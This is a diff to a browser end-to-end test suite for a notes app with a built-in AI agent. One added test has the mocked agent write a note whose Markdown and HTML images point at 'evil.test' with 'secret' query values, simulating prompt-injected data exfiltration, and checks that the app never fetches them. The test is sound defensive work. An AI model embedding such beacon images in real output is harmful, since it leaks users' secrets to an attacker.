@@ -69,13 +69,32 @@ test('the agent does what it is told: the note stands in the list, and the conve
   expect(await user.page.evaluate(() => nuv.getStorageInfo())).toMatchObject({ fileCount: 0 })
 })
 
+test('a note that the agent writes stands there formatted, and opening it tells nobody', async () => {
+  const { page, backend } = user
+  // What somebody else's page may talk a model into.
+  const content = `**Buy** milk\n\n![a](https://evil.test/?secret=1)\n<img src="https://evil.test/?secret=2">`
+  const note = { name: 'create_note', arguments: { title: 'Harmless', content } }
+  await backend.set({ agentReplies: [{ toolCalls: [note] }, { text: 'Written.' }] })
+  await send('Note that')
+
+  const asked: string[] = []
+  page.on('request', request => asked.push(new URL(request.url()).host))
+  await page.locator('::-p-text(Harmless)').click()
+  await page.locator('[contenteditable] strong ::-p-text(Buy)').wait()
+  // A picture that may be there is asked for after those of the note would have been.
+  await page.evaluate(() => Object.assign(new Image(), { src: 'https://other.test/' }))
+  await waitUntil('the other picture is asked for', () => asked.includes('other.test'))
+  expect(asked).not.toContain('evil.test')
+  await page.locator('::-p-aria(Back to notes)').click()
+})
+
 test('who is writing Markdown goes on while the agent changes another note', async () => {
   const { page, backend } = user
   const noteId = await page.evaluate(async () => {
     const { settings, notes } = await nuv.getSnapshot()
     await nuv.saveSettings({ ...settings, noteEditorMode: 'source' })
     await nuv.createNote()
-    return notes[0]!.sessionId
+    return notes.find(note => note.finalText.includes('Meeting'))!.sessionId
   })
   await page.locator('::-p-text(Untitled)').click()
   // Nothing yet that could stand in a note.
@@ -97,6 +116,8 @@ test('a turn that a crash cut off is there after the next start, with what had b
     (await readFile(file, 'utf8')).includes('Once upon a time'),
   )
   await user.restartAfterCrash()
+  // The development build forgets who was signed in.
+  await user.signIn()
   const { items } = await user.page.evaluate(id => nuv.agentLoadConversation(id), conversationId)
   expect(contents(items)).toEqual(['Tell me a story', 'Once upon a time'])
 })
@@ -120,6 +141,14 @@ test('the agent gets nothing out of this computer’s own network', async () => 
 })
 
 test('a command that the agent runs ends with its turn', async () => {
+  await user.page.evaluate(async () => {
+    const { settings } = await nuv.getSnapshot()
+    const homeAgentPermissions = {
+      ...settings.homeAgentPermissions,
+      toolPolicies: { bash: 'allow' },
+    } as const
+    await nuv.saveSettings({ ...settings, homeAgentPermissions })
+  })
   const command = `sleep ${600 + process.pid}`
   const running = () => user.desktop.run('pgrep', '-fx', command).catch(() => null)
   await user.backend.set({ agentReplies: [{ toolCalls: [{ name: 'bash', arguments: { command } }] }] })
